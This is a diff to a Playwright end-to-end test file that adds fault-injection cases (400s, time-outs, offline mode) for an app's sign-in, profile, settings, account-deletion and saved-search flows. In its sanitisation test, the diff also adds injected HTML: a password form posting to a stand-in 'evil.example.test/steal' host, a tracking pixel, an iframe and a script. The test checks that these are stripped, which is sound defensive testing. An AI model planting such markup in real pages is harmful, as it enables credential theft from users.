@@ -3,7 +3,14 @@
 import type { Locator, Page } from '@playwright/test'
 import { test, expect, type FakeService } from './fixtures'
 import { journal, openHome, signedIn, signIn, TENANT, type OpenApp } from './helpers'
-import { consentDialog, loginDialog, openSignIn, registerDialog, submitSignIn } from './login.fixtures'
+import {
+  consentDialog,
+  deletionDialog,
+  loginDialog,
+  openSignIn,
+  registerDialog,
+  submitSignIn,
+} from './login.fixtures'
 import { favoriteIds, openOffer, PHONE, showAd } from './favorites.fixtures'
 
 const REPORTED_OFFER = 100500
@@ -17,12 +24,26 @@ const UNAVAILABLE = 'Sorry, something went wrong. Please try again later.'
 const UNREACHED = 'Connection problem. Please try again.'
 const REQUEST_FAILED = 'Sorry, this should not have happened. If it happens again, please report it'
 
-type Fault = { name: string; spec: Record<string, unknown>; message: string }
+const OFFLINE = 'You are offline. Please check your internet connection.'
 
-/** The faults of the table; a hang lasts past the build's time-out (4000 ms in end-to-end builds). */
+type Fault = {
+  name: string
+  spec: Record<string, unknown>
+  message: string
+  /** The device has no connection while the user acts: no call goes out. */
+  offline?: boolean
+}
+
+/**
+ * The faults of the table. A hang lasts past the build's time-out (4000 ms in end-to-end builds);
+ * a time-out is an answer that comes after it, once the app has given up: a write has been done
+ * by the service then, though the user was told it failed.
+ */
 const FAULTS: Fault[] = [
   { name: '500', spec: { status: 500, body: { detail: 'boom' } }, message: UNAVAILABLE },
   { name: '503', spec: { status: 503, body: 'Service Unavailable' }, message: UNAVAILABLE },
+  { name: '400', spec: { status: 400, body: { detail: 'fault 400' } }, message: UNAVAILABLE },
+  { name: 'a time-out', spec: { delay_ms: 6000 }, message: UNREACHED },
   { name: 'a hang', spec: { hang: true }, message: UNREACHED },
   // the browser sends a call again by itself when its kept-open connection was cut: every try is dropped
   { name: 'a dropped connection', spec: { drop: true, count: 10 }, message: UNREACHED },
@@ -31,11 +52,35 @@ const FAULTS: Fault[] = [
     spec: { status: 200, body: '<html><body>maintenance</body></html>' },
     message: UNAVAILABLE,
   },
+  { name: 'offline', spec: {}, message: OFFLINE, offline: true },
 ]
+
+type FaultName = (typeof FAULTS)[number]['name']
+
+const ALL_BUT = (...left: FaultName[]) =>
+  FAULTS.map((fault) => fault.name).filter((name) => !left.includes(name))
+
+/**
+ * The device loses its connection: no call reaches the service, and in app mode the platform
+ * says so. The app's own files stay at hand, as they are on the phone.
+ */
+async function goOffline(page: Page) {
+  await page.context().route('**/api/**', (route) => route.abort('internetdisconnected'))
+  await page.evaluate(() => window.__domvikaFake?.setConnection('none'))
+}
+
+async function goOnline(page: Page) {
+  await page.context().unroute('**/api/**')
+  await page.evaluate(() => window.__domvikaFake?.setConnection('wifi'))
+}
 
 const loader = (page: Page) => page.locator('#customLoader')
 const shownMessage = (page: Page, text: string) =>
-  page.locator('.toast, [role="status"], [role="alert"]').filter({ hasText: text })
+  page
+    .locator(
+      '.toast, [role="status"], [role="alert"], [data-test="conversation-empty-text"], [data-test="load-failed"]',
+    )
+    .filter({ hasText: text })
 
 interface Road {
   name: string
@@ -44,7 +89,11 @@ interface Road {
   /** How many calls the fault meets, where the road makes the call more than once. */
   count?: number
   /** The message of a fault where the road says more than the generic text. */
-  messages?: Partial<Record<Fault['name'], string>>
+  messages?: Partial<Record<FaultName, string>>
+  /** The error body of the road's own 400, where the road's call checks fields. */
+  badRequest?: unknown
+  /** The faults the road is held to; every fault of the table when not given. */
+  faults?: readonly FaultName[]
   /** Opens the app where the road starts; home on a desktop browser when not given. */
   open?(openApp: OpenApp): Promise<Page>
   /** Brings the screen to the moment before the call; answers what the user acts on. */
@@ -52,9 +101,9 @@ interface Road {
   /** The user's act that makes the call. */
   act(page: Page, on: Locator): Promise<void>
   /** What the user did is still there after the failure. */
-  kept(page: Page, on: Locator, fake: FakeService): Promise<void>
+  kept(page: Page, on: Locator, fake: FakeService, fault: FaultName): Promise<void>
   /** The same act again, with the service answering, succeeds. */
-  succeeded(page: Page, fake: FakeService): Promise<void>
+  succeeded(page: Page, fake: FakeService, fault: FaultName): Promise<void>
 }
 
 async function openRegistration(page: Page) {
@@ -130,6 +179,7 @@ function detailRoad(kind: 'offer' | 'request', id: number): Road {
   const view = kind === 'offer' ? 'ad' : 'request_view'
   return {
     name: `${kind} detail`,
+    faults: ALL_BUT('400'),
     method: 'GET',
     path: `public/${kind}s/${id}`,
     open: (openApp) => openApp(PHONE),
@@ -149,16 +199,21 @@ function detailRoad(kind: 'offer' | 'request', id: number): Road {
   }
 }
 
+/** A road whose call a signed-in user's screen makes as it opens by its route. */
+const opensSignedIn = (route: string): Pick<Road, 'prepare' | 'act'> => ({
+  async prepare(page) {
+    await signIn(page)
+    return page.locator('body')
+  },
+  act: (page) => page.evaluate((hash) => void (location.hash = hash), route),
+})
+
 /** The contacted ads screen of a signed-in user: its failure card and retry. */
 const CONTACTED_ADS: Road = {
   name: 'contacted ads',
   method: 'GET',
   path: 'contacted-ads/users/*/types/0',
-  async prepare(page) {
-    await signIn(page)
-    return page.locator('body')
-  },
-  act: (page) => page.evaluate(() => void (location.hash = '#/app/features/contacted_ads/contacted_ads')),
+  ...opensSignedIn('#/app/features/contacted_ads/contacted_ads'),
   async kept(page) {
     await expect(page.locator('[data-test="contacted-failed"]')).toBeVisible()
     await expect(page.locator('[data-test="contacted-empty"]')).toHaveCount(0)
@@ -174,6 +229,8 @@ const CONTACTED_ADS: Road = {
 const ROADS: Road[] = [
   {
     name: 'sign-in',
+    faults: ALL_BUT(),
+    messages: { '400': 'Sign-in failed. Please try again.' },
     method: 'POST',
     path: 'sessions',
     async prepare(page) {
@@ -196,6 +253,8 @@ const ROADS: Road[] = [
   },
   {
     name: 'registration',
+    // a field the service refused stands until the user changes it: the same tap cannot succeed
+    faults: ALL_BUT('400', 'a time-out', 'offline'),
     method: 'POST',
     path: 'registers',
     prepare: (page) => openRegistration(page),
@@ -221,6 +280,7 @@ const ROADS: Road[] = [
   },
   {
     name: 'city suggestions',
+    faults: ALL_BUT('400'),
     method: 'GET',
     path: 'location/cities/names/*',
     async prepare(page) {
@@ -282,6 +342,7 @@ const ROADS: Road[] = [
     // the contacted ads asked for with an expired token: the refresh before them meets the fault
     ...CONTACTED_ADS,
     name: 'token refresh',
+    faults: ALL_BUT('a time-out'),
     method: 'PUT',
     path: 'sessions/users/*',
     // each of the screen's calls asks for a refresh of its own
@@ -296,6 +357,7 @@ const ROADS: Road[] = [
   },
   {
     name: 'report',
+    faults: ALL_BUT('400', 'offline'),
     method: 'POST',
     path: 'report-suspicious-ad/*',
     open: (openApp) => openApp(PHONE),
@@ -325,10 +387,11 @@ const ROADS: Road[] = [
   detailRoad('request', DETAIL_REQUEST),
   {
     name: 'forgotten password',
+    faults: ALL_BUT('a time-out'),
     method: 'POST',
     path: 'password-reset-requests',
     // the screen's own text for a failure it has no other words for: it asks for a report
-    messages: { '503': REQUEST_FAILED, 'a malformed body': REQUEST_FAILED },
+    messages: { '503': REQUEST_FAILED, 'a malformed body': REQUEST_FAILED, '400': 'Email (invalid)' },
     async prepare(page) {
       await openSignIn(page)
       await loginDialog(page).getByRole('button', { name: 'Forgotten password?' }).click()
@@ -378,6 +441,7 @@ const ROADS: Road[] = [
   },
   {
     name: 'favourite add',
+    faults: ALL_BUT('400'),
     method: 'POST',
     path: 'favourites/users/*/ads/**',
     open: (openApp) => openApp(PHONE),
@@ -407,6 +471,7 @@ const ROADS: Road[] = [
   },
   {
     name: 'favourite removal',
+    faults: ALL_BUT('400'),
     method: 'DELETE',
     path: 'favourites/users/*/ads/**',
     open: (openApp) => openApp(PHONE),
@@ -439,6 +504,162 @@ const ROADS: Road[] = [
   },
 ]
 
+const LANDLORD = { email: 'landlord@example.test', password: 'landlord-pass-1', user_id: 5003 }
+const PROFILE_NAME = 'Tamara'
+const SEARCH_TITLE = 'Günstig in Berlin'
+const conversationRows = (page: Page) => page.locator('[data-test="conversation-row"]')
+const emailSwitch = (page: Page) => page.locator('[data-row="email"] [role="switch"]')
+const saveSearchDialog = (page: Page) =>
+  page.locator('[data-template="app/shared/template/save_filter_dialog"]')
+
+/** A signed-in user on one of the account's screens, with the user's data loaded. */
+async function signedInOn(page: Page, route: string, view: string, account = TENANT) {
+  await signIn(page, account, { afterStartUp: true })
+  await page.evaluate((hash) => (location.hash = hash), route)
+  await expect(page.locator(`[data-view="${view}"]`)).toBeVisible()
+}
+
+/** The calls of a path the service took: answered well and not met by a fault. */
+const taken = async (fake: FakeService, path: string, method: string) =>
+  (await journal(fake, path, method)).filter((entry) => (entry.status ?? 500) < 300 && !entry.fault)
+
+/** The roads of the account's own screens: messaging, profile, settings, deletion, saved searches. */
+const ACCOUNT_ROADS: Road[] = [
+  {
+    name: 'conversation list',
+    method: 'GET',
+    path: 'conversations/user/*',
+    ...opensSignedIn('#/app/features/messaging/conversation_list'),
+    async kept(page) {
+      // the list's own failure with its retry, and the screen takes taps again
+      await expect(page.locator('[data-test="conversation-retry"]')).toBeVisible()
+      await expect(conversationRows(page)).toHaveCount(0)
+      expect(await signedIn(page)).toBe(true)
+    },
+    async succeeded(page) {
+      await page.locator('[data-test="conversation-retry"]').click()
+      await expect(conversationRows(page).first()).toBeVisible()
+    },
+  },
+  {
+    name: 'profile save',
+    method: 'PUT',
+    path: 'profiles/*',
+    badRequest: { detail: { first_name: 'TOO_LONG' } },
+    messages: { '400': 'Please check your entry.' },
+    async prepare(page) {
+      await signedInOn(page, '#/app/features/user/edit_profile', 'edit_profile')
+      await page.locator('#edit_profile input[name="firstname"]').fill(PROFILE_NAME)
+      return page.locator('[data-view="edit_profile"] [data-action="save"]')
+    },
+    act: (_page, on) => on.click(),
+    async kept(page) {
+      await expect(page.locator('[data-view="edit_profile"]')).toBeVisible()
+      await expect(page.locator('#edit_profile input[name="firstname"]')).toHaveValue(PROFILE_NAME)
+    },
+    async succeeded(page, fake) {
+      await page.locator('[data-view="edit_profile"] [data-action="save"]').click()
+      await expect(page.locator('[data-view="edit_profile"]')).toHaveCount(0)
+      const saved = await taken(fake, 'profiles/5001', 'PUT')
+      expect(saved.at(-1)?.body).toMatchObject({ first_name: PROFILE_NAME })
+    },
+  },
+  {
+    name: 'e-mail notifications switch',
+    method: 'PUT',
+    path: 'conversation-settings/user/*',
+    messages: {
+      '400': 'Your email notification setting could not be saved. Please try again.',
+      '500': 'Your email notification setting could not be saved. Please try again.',
+      '503': 'Your email notification setting could not be saved. Please try again.',
+      'a malformed body': 'Your email notification setting could not be saved. Please try again.',
+    },
+    async prepare(page) {
+      await signedInOn(page, '#/app/features/settings/settings', 'settings')
+      await expect(emailSwitch(page)).toHaveAttribute('aria-checked', 'true')
+      return emailSwitch(page)
+    },
+    act: (_page, on) => on.click(),
+    async kept(page, on) {
+      // the switch shows the stored value again
+      await expect(on).toHaveAttribute('aria-checked', 'true', { timeout: 3000 })
+      expect(await page.evaluate(() => window.myApp.get('User').email_notification_enabled)).toBe('1')
+    },
+    async succeeded(page, fake) {
+      await emailSwitch(page).click()
+      await expect
+        .poll(async () => (await taken(fake, 'conversation-settings/user/5001', 'PUT')).length)
+        .toBeGreaterThan(0)
+      await expect(emailSwitch(page)).toHaveAttribute('aria-checked', 'false')
+      expect(await page.evaluate(() => window.myApp.get('User').email_notification_enabled)).toBe('0')
+    },
+  },
+  {
+    name: 'account deletion',
+    method: 'DELETE',
+    path: 'user/account/users/*',
+    // the service answers a deletion's refusal with its reason; one it does not know reads as a failure
+    messages: { '400': UNAVAILABLE },
+    faults: ['500', '503', '400', 'a hang', 'a dropped connection', 'a malformed body', 'offline'],
+    async prepare(page) {
+      await signedInOn(page, '#/app/features/settings/account_settings', 'account_settings', LANDLORD)
+      await page.locator('[data-row="delete-account"]').click()
+      const dialog = deletionDialog(page)
+      await dialog.locator('[data-action="confirm"]').click()
+      await dialog.locator('input[name="login_email_username"]').fill(LANDLORD.email)
+      await dialog.locator('input[name="login_password"]').fill(LANDLORD.password)
+      return dialog
+    },
+    act: (_page, on) => on.locator('[data-action="confirm"]').click(),
+    async kept(page, on) {
+      await expect(on).toBeVisible()
+      await expect(on.locator('input[name="login_email_username"]')).toHaveValue(LANDLORD.email)
+      expect(await signedIn(page)).toBe(true)
+    },
+    async succeeded(page, fake) {
+      await deletionDialog(page).locator('[data-action="confirm"]').click()
+      await expect.poll(() => signedIn(page)).toBe(false)
+      await expect(page.locator('[data-view="home"]')).toBeVisible()
+      expect(await taken(fake, 'user/account/users/5003', 'DELETE')).toHaveLength(1)
+    },
+  },
+  {
+    name: 'saved search',
+    method: 'POST',
+    path: 'user/filters/users/*',
+    messages: { '400': 'Your search could not be saved. Please try again.' },
+    async prepare(page) {
+      await signIn(page)
+      // the seeded tenant holds five offer searches, the limit: two go to make room for a retry
+      await page.evaluate(async () => {
+        const user = window.myApp.get('User')
+        const offers = window.myApp.get('OffersService')
+        const answer = await offers.getUserFilters(user.user_session, 0)
+        const searches = (answer.data as { _embedded: { filters: Array<{ id: number }> } })._embedded.filters
+        for (const search of searches.slice(0, 2)) await offers.deleteUserFilter(search.id, user.user_session)
+      })
+      await tile(page).click()
+      await expect(rows(page).first()).toBeVisible()
+      await page.locator('[data-test="list-filter"]').click()
+      await page.locator('[data-test="filter-save-icon"]').click()
+      await saveSearchDialog(page).getByLabel('Title').fill(SEARCH_TITLE)
+      return saveSearchDialog(page).getByRole('button', { name: 'Save' })
+    },
+    act: (_page, on) => on.click(),
+    async kept(page) {
+      await expect(saveSearchDialog(page)).toBeVisible()
+      await expect(saveSearchDialog(page).getByLabel('Title')).toHaveValue(SEARCH_TITLE)
+    },
+    async succeeded(page, fake) {
+      await saveSearchDialog(page).getByRole('button', { name: 'Save' }).click()
+      await expect(shownMessage(page, 'Your search has been saved.').first()).toBeVisible()
+      await expect(saveSearchDialog(page)).toHaveCount(0)
+      const saved = await taken(fake, 'user/filters/users/5001', 'POST')
+      expect(saved.at(-1)?.body).toMatchObject({ filter_name: SEARCH_TITLE })
+    },
+  },
+]
+
 /** Whether the service has taken the add of the favoured offer. */
 const favouredOnService = async (fake: FakeService) =>
   (await journal(fake, 'favourites/users/5001', 'POST'))
@@ -467,28 +688,37 @@ const pendingRemovals = (page: Page) =>
   )
 
 test.describe('main-road calls under faults', () => {
-  for (const road of ROADS) {
-    for (const fault of FAULTS) {
+  for (const road of [...ROADS, ...ACCOUNT_ROADS]) {
+    for (const fault of FAULTS.filter((each) => !road.faults || road.faults.includes(each.name))) {
       test(`${road.name} with ${fault.name}: a message, no loader left, nothing lost, and a retry works`, async ({
         openApp,
         fake,
       }) => {
         const page = road.open ? await road.open(openApp) : await openHome(openApp)
         const on = await road.prepare(page, openApp, fake)
-        await fake.control('fault', {
-          method: road.method,
-          path: road.path,
-          ...fault.spec,
-          // every call of a road that calls more than once meets the fault as often as one call does
-          ...(road.count ? { count: road.count * Number(fault.spec.count ?? 1) } : {}),
-        })
+        if (fault.offline) await goOffline(page)
+        else
+          await fake.control('fault', {
+            method: road.method,
+            path: road.path,
+            ...fault.spec,
+            ...(fault.name === '400' && road.badRequest ? { body: road.badRequest } : {}),
+            // every call of a road that calls more than once meets the fault as often as one call does
+            ...(road.count ? { count: road.count * Number(fault.spec.count ?? 1) } : {}),
+          })
         await road.act(page, on)
-        const message = road.messages?.[fault.name] ?? fault.message
+        const appMode = await page.evaluate(() => Boolean(window.__domvikaFake))
+        // a desktop browser is never told it is offline: its calls find no service
+        const generic = fault.offline && !appMode ? UNREACHED : fault.message
+        const message = road.messages?.[fault.name] ?? generic
         await expect(shownMessage(page, message).first()).toBeVisible({ timeout: 10_000 })
         await expect(loader(page)).toBeHidden()
-        await road.kept(page, on, fake)
-        await fake.control('faults', undefined, 'DELETE')
-        await road.succeeded(page, fake)
+        await road.kept(page, on, fake, fault.name)
+        if (fault.offline) await goOnline(page)
+        else await fake.control('faults', undefined, 'DELETE')
+        // the answer that came after the time-out has landed before the user tries again
+        if (fault.name === 'a time-out') await page.waitForTimeout(2500)
+        await road.succeeded(page, fake, fault.name)
         await expect(loader(page)).toBeHidden()
       })
     }
@@ -549,7 +779,8 @@ test.describe('hostile markup from the service', () => {
         detail: {
           gdpr_text: {
             header:
-              '<style>body{display:none}</style><p>Bitte lesen</p>' +
+              '<style>body{display:none}</style><p id="app">Bitte lesen</p>' +
+              '<img src="https://evil.example.test/pixel.gif" alt="">' +
               '<form action="https://evil.example.test/steal" method="post"><input type="password" name="pw"><button>Senden</button></form>',
             footer:
               '<iframe src="https://evil.example.test/"></iframe><svg><script>window.__pwned = 1</script></svg>' +
@@ -573,7 +804,7 @@ test.describe('hostile markup from the service', () => {
     expect(
       await consent
         .locator('.gdpr-policy__header, .gdpr-policy__footer')
-        .locator('style, form, input, iframe, svg, script, [style], [class]')
+        .locator('style, form, input, iframe, svg, script, img, [style], [class], [id]')
         .count(),
     ).toBe(0)
     const state = await page.evaluate(() => ({
